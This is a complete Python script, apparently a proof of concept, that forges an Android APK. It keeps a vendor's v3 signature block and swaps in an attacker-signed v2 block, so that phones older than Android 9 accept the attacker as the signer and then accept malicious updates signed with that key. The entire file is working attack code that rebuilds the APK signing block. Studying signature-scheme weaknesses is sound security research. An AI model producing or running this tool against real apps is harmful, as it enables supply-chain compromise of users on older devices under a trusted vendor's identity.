#!/usr/bin/env python3
"""Makes the APK an attacker would make from the vendor's: the vendor's v3 signature kept, its
v2 signature replaced by one of the attacker's own over the same content. Phones from
Android 9 on check the v3 block and see the vendor; older ones check the v2 block and see the
attacker, who can then update the app with anything signed by that key.

    splice_v2.py <APK with the v3 block> <APK with the v2 block> <out>

Both APKs must be the same unsigned APK signed two ways (make_apks.sh signs plain.apk), so
that each block's content digests hold for the other's entries.
"""

import struct
import sys


def split(apk):
    """(entries, {block id: value}, central directory and end record) of a signed APK."""
    eocd = apk.rfind(b"PK\x05\x06")
    cd = struct.unpack_from("<I", apk, eocd + 16)[0]
    assert apk[cd - 16:cd] == b"APK Sig Block 42"
    size = struct.unpack_from("<Q", apk, cd - 24)[0]
    start = cd - size - 8
    pairs, pos = {}, start + 8
    while pos < cd - 24:
        n, pid = struct.unpack_from("<QI", apk, pos)
        pairs[pid] = apk[pos + 12:pos + 8 + n]
        pos += 8 + n
    return apk[:start], pairs, apk[cd:]


V2, V3 = 0x7109871A, 0xF05368C0
with open(sys.argv[1], "rb") as f:
    entries, with_v3, tail = split(f.read())
with open(sys.argv[2], "rb") as f:
    entries2, with_v2, _ = split(f.read())
assert entries == entries2, "not the same unsigned APK"
pairs = b"".join(struct.pack("<QI", len(v) + 4, pid) + v for pid, v in ((V2, with_v2[V2]), (V3, with_v3[V3])))
size = len(pairs) + 8 + 16
block = struct.pack("<Q", size) + pairs + struct.pack("<Q", size) + b"APK Sig Block 42"
eocd = bytearray(tail)
cd_size = len(tail) - (len(tail) - tail.rfind(b"PK\x05\x06"))
struct.pack_into("<I", eocd, cd_size + 16, len(entries) + len(block))
with open(sys.argv[3], "wb") as f:
    f.write(entries + block + bytes(eocd))
